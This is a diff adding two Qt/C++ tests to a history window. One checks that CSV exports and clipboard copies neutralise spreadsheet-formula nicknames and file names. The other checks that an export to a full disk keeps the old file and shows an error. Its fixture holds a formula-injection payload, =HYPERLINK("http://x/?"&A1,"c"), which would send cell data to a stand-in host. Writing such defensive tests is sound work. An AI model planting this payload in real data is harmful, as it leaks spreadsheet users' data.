@@ -1,4 +1,5 @@
 #include "history/calendar.h"
+#include "support/small_file_system.h"
 #include "support/window_fixture.h"
 #include "windows/history/HistoryChart.h"
 #include "windows/history/frmHistory.h"
@@ -11,8 +12,13 @@
 #include <QJsonDocument>
 #include <QJsonObject>
 #include <QMenuBar>
+#include <QMessageBox>
 #include <QStandardItemModel>
 #include <QTest>
+#include <QTimer>
+
+#include <fstream>
+#include <system_error>
 
 using namespace brimwold;
 using brimwold::testing::crlf_lines;
@@ -367,6 +373,71 @@ private slots:
         const QString nowhere = QString::fromStdString((out.path() / "missing" / "users.csv").string());
         QVERIFY(!h()->exportTable(*h()->usersModel, nowhere).isEmpty());
         QVERIFY(!QFile::exists(nowhere));
+    }
+
+    // A peer's nickname or file name that a spreadsheet would run as a
+    // formula goes out as text: in CSV exports and in every copy; numbers
+    // and JSON are left as they are.
+    void exportsAndCopiesNeverLetANameReadAsAFormula()
+    {
+        TempFolder logs;
+        logs.write("Uploads.log", crlf_lines({"2024-06-30 10:00: =1+2.avi uploaded to =HYPERLINK(\"http://x/?\"&A1,\"c\"), "
+                                              "1000000 (1000000), 10.00 kB/s, 0:01:40"}));
+        ScriptedMainWindow s(QString::fromStdString(logs.path().string()), {true});
+        QVERIFY(s.show_and_generate());
+        s.window.mnuHistory->trigger();
+        frmHistory* history = s.window.historyWindow();
+        QVERIFY(history);
+        const TempFolder out;
+        const QString users = QString::fromStdString((out.path() / "users.csv").string());
+        QCOMPARE(history->exportTable(*history->usersModel, users), QString());
+        QVERIFY2(read_file(users).contains(QStringLiteral("\r\n\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"c\"\")\",1.00,")),
+                 qPrintable(read_file(users)));
+        const QString files = QString::fromStdString((out.path() / "files.csv").string());
+        QCOMPARE(history->exportTable(*history->filesModel, files), QString());
+        QVERIFY2(read_file(files).contains(QStringLiteral("\r\n'=1+2.avi,1.00,1,1,1.00,2024-06-30\r\n")), qPrintable(read_file(files)));
+        const QString json = QString::fromStdString((out.path() / "users.json").string());
+        QCOMPARE(history->exportTable(*history->usersModel, json), QString());
+        QCOMPARE(QJsonDocument::fromJson(read_file(json).toUtf8()).array()[0][QStringLiteral("Nickname")].toString(),
+                 QString("=HYPERLINK(\"http://x/?\"&A1,\"c\")"));
+
+        history->tblUsers->selectRow(0);
+        history->mnuCopyUsers->trigger();
+        QVERIFY(QGuiApplication::clipboard()->text().startsWith(QStringLiteral("'=HYPERLINK(\"http://x/?\"&A1,\"c\")\t1.00\t")));
+        s.window.fgUsers->setSelection(1, 0, 1, 2);
+        s.window.mnuCopy->trigger();
+        QCOMPARE(QGuiApplication::clipboard()->text(), QString("'=HYPERLINK(\"http://x/?\"&A1,\"c\")\t1.00\t0.00"));
+    }
+
+    // An export to a full disk leaves the old file as it was and says why.
+    void exportToAFullDiskKeepsTheOldFileAndSaysWhy()
+    {
+        const brimwold::testing::SmallFileSystem disk(16);
+        if (!disk.mounted()) QSKIP("a small file system is mounted only when the tests run as root");
+        QVERIFY(main_->show_and_generate());
+        openHistory();
+        const std::filesystem::path file = disk.path() / "users.csv";
+        std::ofstream(file) << "last week's users";
+        {
+            std::ofstream filler(disk.path() / "filler", std::ios::binary);
+            const std::string block(1024, 'x');
+            for (int i = 0; i < 64 && filler.write(block.data(), static_cast<std::streamsize>(block.size())); ++i) {
+                filler.flush();
+            }
+        }
+        const QString path = QString::fromStdString(file.string());
+        h()->setSaveChooser([&](QWidget*, const QString&) { return path; });
+        QString shown;
+        QTimer::singleShot(0, [&] {
+            auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
+            if (!box) return;
+            shown = box->text();
+            box->accept();
+        });
+        QTest::mouseClick(h()->cmdExportUsers, Qt::LeftButton);
+        QCOMPARE(shown, QString("Could not write %1: %2")
+                            .arg(path, QString::fromStdString(std::make_error_code(std::errc::no_space_on_device).message())));
+        QCOMPARE(read_file(path), QString("last week's users"));
     }
 };
 
